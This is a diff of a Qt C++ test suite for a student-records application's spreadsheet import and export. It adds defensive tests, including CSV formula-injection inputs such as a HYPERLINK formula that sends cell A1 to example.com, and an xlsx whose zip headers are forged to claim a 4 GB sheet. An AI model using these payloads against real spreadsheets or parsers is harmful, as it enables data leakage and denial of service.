@@ -8,10 +8,12 @@
 #include "exchange/sheetreader.h"
 #include "exchange/sheetwriter.h"
 #include "exchange/tableexport.h"
+#include "exchange/zippackage.h"
 #include "reports/printedreports.h"
 #include "reports/reportpreview.h"
 #include "support/fakechooser.h"
 #include "support/fakeprompter.h"
+#include "support/filesizelimit.h"
 #include "support/screendriver.h"
 #include "support/testdb.h"
 #include "ui/recordgrid.h"
@@ -22,14 +24,19 @@
 #include <QFile>
 #include <QLabel>
 #include <QProgressDialog>
+#include <QPushButton>
+#include <QSqlQuery>
 #include <QStatusBar>
-#include <QTableWidget>
+#include <QTableView>
 #include <QTemporaryDir>
 #include <QTest>
 #include <QStringEncoder>
 #include <QTimer>
 
 #include <xlsxwriter.h>
+
+#include <cstring>
+#include <tuple>
 
 using namespace exchange;
 
@@ -137,6 +144,15 @@ QList<QVariantList> sheetOf(const QStringList &header, const QVariantList &recor
     return rows;
 }
 
+// The data table of a test of the grid's two export commands: the command, the file chosen.
+void exportCommandRows()
+{
+    QTest::addColumn<QString>("command");
+    QTest::addColumn<QString>("file");
+    QTest::newRow("xlsx") << "exportXlsx" << "档案.xlsx";
+    QTest::newRow("csv") << "exportCsv" << "档案.csv";
+}
+
 QStringList without(QStringList fields, const QString &field)
 {
     fields.removeAll(field);
@@ -159,6 +175,7 @@ private slots:
     void gridExportsEveryRowOfItsStatement_data();
     void gridExportsEveryRowOfItsStatement();
     void longExportShowsProgressAndCanBeCancelled();
+    void exportToAFullDiskSaysSo();
     void reportPreviewSavesItsColumnsAndRows();
 
     // files in
@@ -171,6 +188,16 @@ private slots:
     void importCommand();
     void importRefusesWhatItCannotRead_data();
     void importRefusesWhatItCannotRead();
+
+    // files from outside
+    void csvCellsNeverOpenAsFormulas_data();
+    void csvCellsNeverOpenAsFormulas();
+    void openpyxlWorkbookIsReadWhole();
+    void zipSizesAreNotTrusted_data();
+    void zipSizesAreNotTrusted();
+    void rowAddedAfterThePreviewIsSkipped();
+    void longImportShowsProgressAndCanBeCancelled_data();
+    void longImportShowsProgressAndCanBeCancelled();
 };
 
 void TestExchange::roundTrip_data()
@@ -206,6 +233,11 @@ void TestExchange::roundTrip()
     QStringList expected{"学号|姓名|出生年月|科目分数|备注|联系电话"};
     for (const QStringList &row : rows)
         expected << row.join('|');
+    if (format == int(Format::Csv)) {
+        // What a spreadsheet would take for a formula comes back as the text it opens as.
+        expected.replace(2, "0032|李, 四|2005-02-30|90.0|第一行\n第二行|'+86 571");
+        expected.replace(4, "|赵\"六\"|1899-12-31|-3.25|a\"b,c\"|'=1+1");
+    }
     QCOMPARE(readBack(path, int(columns.size())), expected);
 
     QString error;
@@ -281,10 +313,7 @@ void TestExchange::unfinishedExportLeavesTheFolderAsItWas()
 
 void TestExchange::gridExportsEveryRowOfItsStatement_data()
 {
-    QTest::addColumn<QString>("command");
-    QTest::addColumn<QString>("file");
-    QTest::newRow("xlsx") << "exportXlsx" << "档案.xlsx";
-    QTest::newRow("csv") << "exportCsv" << "档案.csv";
+    exportCommandRows();
 }
 
 void TestExchange::gridExportsEveryRowOfItsStatement()
@@ -383,6 +412,30 @@ void TestExchange::longExportShowsProgressAndCanBeCancelled()
              qPrintable(seen));
     QCOMPARE(prompter.texts(), QStringList{"已取消导出，没有写入文件。"});
     QCOMPARE(folderContents(dir.path()), QStringList{"档案.xlsx=上次导出的内容"});
+}
+
+void TestExchange::exportToAFullDiskSaysSo()
+{
+    TestDb fixture;
+    FakePrompter prompter;
+    FakeChooser chooser;
+    QTemporaryDir dir;
+    chooser.answer = dir.filePath("档案.csv");
+    {
+        db::Transaction transaction;
+        for (int i = 0; i < 2000; ++i)
+            db::insertRow(Archive, {{"学号", QString::number(i)}, {"姓名", "学生"}, {"备注", QString(100, 'x')}});
+        transaction.commit();
+    }
+    GridCommands commands;
+    Frm_AddDangA screen;
+    {
+        const FileSizeLimit full(64 * 1024);
+        control<RecordGrid>(screen, "DataGrid1")->findChild<QAction *>("exportCsv")->trigger();
+    }
+    // The system's own words for the cause, not "unknown error".
+    QCOMPARE(prompter.texts(), QStringList{QString("无法写入文件：%1\n%2").arg(chooser.answer, strerror(EFBIG))});
+    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList());
 }
 
 void TestExchange::reportPreviewSavesItsColumnsAndRows()
@@ -514,7 +567,7 @@ void TestExchange::importVerdicts()
     QVERIFY2(sheet, qPrintable(error));
 
     const ImportTarget &target = table == Archive ? studentImport() : gradeImport();
-    const ImportPlan plan = planImport(target, *sheet);
+    const ImportPlan plan = planImport(target, *sheet).value();
     QStringList seen;
     for (const ImportRow &row : plan.rows)
         seen << row.verdict;
@@ -522,7 +575,9 @@ void TestExchange::importVerdicts()
     QCOMPARE(plan.unknown, unknown);
     QCOMPARE(plan.missing, missing);
 
-    QCOMPARE(storeReady(target, plan), int(stored.size()));
+    const StoreResult result = storeReady(target, plan);
+    QCOMPARE(result.stored, int(stored.size()));
+    QCOMPARE(result.takenMeanwhile, QList<int>());
     const QString added = table == Archive
         ? "select 学号, 姓名, 出生年月, 邮政编码, 备注 from 学生档案 where id > ? order by id"
         : "select 学号, 考试时间, 科目分数, 备注 from 成绩表 where id > ? order by id";
@@ -551,7 +606,7 @@ void TestExchange::importStoresAllOrNothing()
             sheet << row;
         }
         return sheet;
-    }());
+    }()).value();
     QCOMPARE(plan.readyCount(), 3);
     QVERIFY_THROWS_EXCEPTION(DbError, storeReady(studentImport(), plan));
     QCOMPARE(fixture.rows("select 学号 from 学生档案"), QList<QStringList>{{"0001"}});
@@ -595,9 +650,10 @@ void TestExchange::importCommand()
     QString summary;
     const QStringList seen = runCommand("Mun_ImportDangA", [&](QWidget *screen) {
         summary = control<QLabel>(screen, "summary")->text();
-        auto *rows = control<QTableWidget>(screen, "rows");
+        const QAbstractItemModel *rows = control<QTableView>(screen, "rows")->model();
         for (int r = 0; r < rows->rowCount(); ++r)
-            shownVerdicts << rows->item(r, 0)->text() + ':' + rows->item(r, 1)->text() + ':' + rows->item(r, 3)->text();
+            shownVerdicts << rows->index(r, 0).data().toString() + ':' + rows->index(r, 1).data().toString() + ':'
+                                 + rows->index(r, 3).data().toString();
         press(screen, button);
     });
     QCOMPARE(seen, (QStringList{"exchange::ImportPreview", "从表格导入档案"}));
@@ -626,6 +682,11 @@ void TestExchange::importRefusesWhatItCannotRead_data()
                                     << "表格的第一行应为字段名" << "从表格导入档案";
     QTest::newRow("no rows") << "档案.csv" << QByteArray("学号,姓名\n\n") << "表格中除第一行的字段名外没有数据"
                              << "从表格导入档案";
+    // Neither UTF-8 nor GB18030 (a Latin-1 "é" then a comma): refused, not stored as U+FFFD.
+    QTest::newRow("neither UTF-8 nor GB18030") << "档案.csv" << QByteArray("学号,姓名\n0031,Jos\xE9,\n")
+                                               << "无法读取文件：档案.csv\n第 2 行有无法识别的字符" << "错误";
+    QTest::newRow("marked UTF-8, but not") << "档案.csv" << QByteArray("\xEF\xBB\xBF学号,姓名\n0031,张三\n0032,\xFF\n")
+                                           << "无法读取文件：档案.csv\n第 3 行有无法识别的字符" << "错误";
 }
 
 void TestExchange::importRefusesWhatItCannotRead()
@@ -645,6 +706,224 @@ void TestExchange::importRefusesWhatItCannotRead()
     QCOMPARE(prompter.shown().size(), 1);
     QVERIFY2(prompter.last().text.startsWith(message), qPrintable(prompter.last().text));
     QCOMPARE(prompter.last().title, title);
+    QCOMPARE(fixture.count(Archive), 0);
+}
+
+void TestExchange::csvCellsNeverOpenAsFormulas_data()
+{
+    exportCommandRows();
+}
+
+void TestExchange::csvCellsNeverOpenAsFormulas()
+{
+    QFETCH(QString, command);
+    QFETCH(QString, file);
+    TestDb fixture;
+    FakePrompter prompter;
+    FakeChooser chooser;
+    QTemporaryDir dir;
+    chooser.answer = dir.filePath(file);
+    // name | remark | phone, as typed into the archive screen.
+    const QList<QStringList> typed = {
+        {"=HYPERLINK(\"http://example.com/x?\"&A1,\"点我\")", "+1+1", "0951-1234567"},
+        {"@SUM(A1:A2)", "-2+3", "-3.25"},
+        {"\tcmd", "\r=1+1", "张=三"},
+    };
+    for (int i = 0; i < typed.size(); ++i)
+        fixture.insert(Archive, {{"学号", QString::number(i)}, {"姓名", typed.at(i).at(0)}, {"备注", typed.at(i).at(1)},
+                                 {"联系电话", typed.at(i).at(2)}});
+    GridCommands commands;
+    Frm_AddDangA screen;
+    control<RecordGrid>(screen, "DataGrid1")->findChild<QAction *>(command)->trigger();
+    QCOMPARE(prompter.texts(), QStringList{QString("已导出 3 行到 %1").arg(chooser.answer)});
+
+    QString error;
+    const QList<SheetRow> sheet = readSheet(chooser.answer, &error).value();
+    const QStringList fields = schema::fieldsOf(Archive);
+    QList<QStringList> read;
+    for (int r = 1; r < sheet.size(); ++r) {
+        read << QStringList{sheet.at(r).value(fields.indexOf("姓名")).display(),
+                            sheet.at(r).value(fields.indexOf("备注")).display(),
+                            sheet.at(r).value(fields.indexOf("联系电话")).display()};
+        for (const Cell &cell : sheet.at(r))
+            QVERIFY(cell.kind == Cell::Text || cell.kind == Cell::Empty);
+    }
+    if (command == "exportXlsx") {
+        // Cells of text, never formulas: what was stored, as it was.
+        QCOMPARE(read, typed);
+        return;
+    }
+    // A leading apostrophe before what a spreadsheet would run; every other value as stored.
+    QCOMPARE(read, (QList<QStringList>{
+                       {"'=HYPERLINK(\"http://example.com/x?\"&A1,\"点我\")", "'+1+1", "0951-1234567"},
+                       {"'@SUM(A1:A2)", "'-2+3", "-3.25"},
+                       {"'\tcmd", "'\r=1+1", "张=三"},
+                   }));
+}
+
+void TestExchange::openpyxlWorkbookIsReadWhole()
+{
+    TestDb fixture;
+    FakePrompter prompter;
+    FakeChooser chooser;
+    chooser.answer = QStringLiteral(TEST_DATA "/openpyxl-grades.xlsx");
+    QStringList verdicts;
+    runCommand("Mun_ImportChengJ", [&](QWidget *screen) {
+        const QAbstractItemModel *rows = control<QTableView>(screen, "rows")->model();
+        for (int r = 0; r < rows->rowCount(); ++r)
+            verdicts << rows->index(r, 1).data().toString();
+        press(screen, "importRows");
+    });
+    QCOMPARE(verdicts, (QStringList{"可导入", "可导入"}));
+    QCOMPARE(prompter.texts(), QStringList{"读取 2 行，导入 2 行，跳过 0 行。"});
+    QCOMPARE(joined(fixture.rows("SELECT 学号, 年级, 学期, 考试时间, 考试地点, 科目分数, 备注 FROM 成绩表 ORDER BY id")),
+             (QStringList{"2004001|2004|2005-02-20|2005-06-30|301|90|20240101",
+                          "2004002|2004|2005-02-20|2005-06-30|301|88.5| "}));
+}
+
+namespace {
+
+// Sets what the local and the central header of the part `name` in the zip file `zip`
+// say it holds inflated.
+void declareInflatedSize(QByteArray &zip, const QByteArray &name, quint32 size)
+{
+    int patched = 0;
+    for (const auto &[signature, sizeAt, nameAt] : {std::tuple{QByteArray("PK\x03\x04", 4), 22, 30},
+                                                    std::tuple{QByteArray("PK\x01\x02", 4), 24, 46}}) {
+        for (qsizetype at = zip.indexOf(signature); at >= 0; at = zip.indexOf(signature, at + 1)) {
+            if (zip.mid(at + nameAt, name.size()) != name)
+                continue;
+            for (int i = 0; i < 4; ++i)
+                zip[at + sizeAt + i] = char((size >> (8 * i)) & 0xFF);
+            ++patched;
+        }
+    }
+    QCOMPARE(patched, 2);
+}
+
+} // namespace
+
+void TestExchange::zipSizesAreNotTrusted_data()
+{
+    QTest::addColumn<quint32>("declared"); // 0: as written
+    QTest::addColumn<int>("rows");
+    QTest::addColumn<QString>("message");
+
+    QTest::newRow("as written") << quint32(0) << 20000 << "";
+    // 5 KB on disk; before, the whole claim was allocated and read as importable rows.
+    QTest::newRow("headers claim a 4 GB sheet") << quint32(4000000000u) << 20
+        << "其中的 xl/worksheets/sheet1.xml 解压后有 3815 MB，表格文件解压后最多可以有 256 MB。";
+    QTest::newRow("inflates to more than it claims") << quint32(4096) << 20000
+        << "其中的 xl/worksheets/sheet1.xml 解压后比记录的 4096 字节更大，文件可能是恶意构造的。";
+}
+
+void TestExchange::zipSizesAreNotTrusted()
+{
+    QFETCH(quint32, declared);
+    QFETCH(int, rows);
+    QFETCH(QString, message);
+    QTemporaryDir dir;
+    const QString path = dir.filePath("成绩.xlsx");
+    QList<QVariantList> sheet{{"学号", "姓名"}};
+    for (int r = 0; r < rows; ++r)
+        sheet << QVariantList{QString::number(r), "张三"};
+    writeXlsx(path, sheet);
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadWrite));
+    QByteArray zip = file.readAll();
+    if (declared)
+        declareInflatedSize(zip, "xl/worksheets/sheet1.xml", declared);
+    file.seek(0);
+    file.write(zip);
+    file.close();
+
+    QString error;
+    const std::optional<QList<SheetRow>> read = readSheet(path, &error);
+    if (message.isEmpty()) {
+        QVERIFY2(read, qPrintable(error));
+        QCOMPARE(read->size(), rows + 1);
+        QCOMPARE(read->last().value(0).display(), QString::number(rows - 1));
+        return;
+    }
+    QVERIFY(!read);
+    QCOMPARE(error, message);
+}
+
+void TestExchange::rowAddedAfterThePreviewIsSkipped()
+{
+    TestDb fixture;
+    FakePrompter prompter;
+    FakeChooser chooser;
+    QTemporaryDir dir;
+    chooser.answer = dir.filePath("新生.xlsx");
+    const QStringList header = schema::fieldsOf(Archive);
+    writeXlsx(chooser.answer, sheetOf(header, {student("0031", "张三"), student("0032", "李四"), student("0033", "王五")}));
+    runCommand("Mun_ImportDangA", [&](QWidget *screen) {
+        QCOMPARE(control<QPushButton>(screen, "importRows")->text(), QString("导入 3 行"));
+        // Meanwhile a colleague enters one of them on another PC.
+        const QString name = QStringLiteral("colleague");
+        {
+            QSqlDatabase other = fixture.otherConnection(name);
+            QSqlQuery insert(other);
+            insert.prepare("INSERT INTO 学生档案 (学号, 姓名) VALUES (?, ?)");
+            insert.addBindValue("0032");
+            insert.addBindValue("李四");
+            QVERIFY(insert.exec());
+            other.close();
+        }
+        QSqlDatabase::removeDatabase(name);
+        press(screen, "importRows");
+    });
+    QCOMPARE(prompter.texts(),
+             QStringList{"读取 3 行，导入 2 行，跳过 1 行。\n其中第 3 行在预览之后已有相同的记录，没有导入。"});
+    QCOMPARE(joined(fixture.rows("SELECT 学号, 姓名 FROM 学生档案 ORDER BY 学号, id")),
+             (QStringList{"0031|张三", "0032|李四", "0033|王五"}));
+}
+
+void TestExchange::longImportShowsProgressAndCanBeCancelled_data()
+{
+    QTest::addColumn<QString>("stage"); // the progress label's start when cancelled
+    QTest::newRow("reading") << "正在读取第 ";
+    QTest::newRow("checking") << "正在检查第 ";
+}
+
+void TestExchange::longImportShowsProgressAndCanBeCancelled()
+{
+    QFETCH(QString, stage);
+    TestDb fixture;
+    FakePrompter prompter;
+    FakeChooser chooser;
+    QTemporaryDir dir;
+    chooser.answer = dir.filePath("新生.csv");
+    QByteArray text = "学号,姓名\n";
+    const int rows = 3 * int(ProgressFromRows);
+    for (int r = 0; r < rows; ++r)
+        text += QByteArray::number(r) + ",学生\n";
+    writeText(chooser.answer, text);
+
+    QStringList seen;
+    QTimer poll;
+    connect(&poll, &QTimer::timeout, this, [&] {
+        for (QWidget *widget : QApplication::topLevelWidgets()) {
+            auto *progress = qobject_cast<QProgressDialog *>(widget);
+            if (progress && progress->isVisible() && !progress->wasCanceled()) {
+                seen << progress->labelText();
+                if (progress->labelText().startsWith(stage))
+                    progress->cancel();
+            }
+            if (widget->objectName() == "ImportPreview" && widget->isVisible()) {
+                seen << "preview";
+                widget->close();
+            }
+        }
+    });
+    poll.start(1);
+    importStudents();
+    poll.stop();
+    QVERIFY2(!seen.isEmpty() && seen.last().startsWith(stage), qPrintable(seen.join('\n')));
+    if (stage.startsWith("正在检查"))
+        QVERIFY2(seen.last().endsWith(QString("共 %1 行").arg(rows)), qPrintable(seen.last()));
+    QCOMPARE(prompter.shown().size(), 0);
     QCOMPARE(fixture.count(Archive), 0);
 }
 
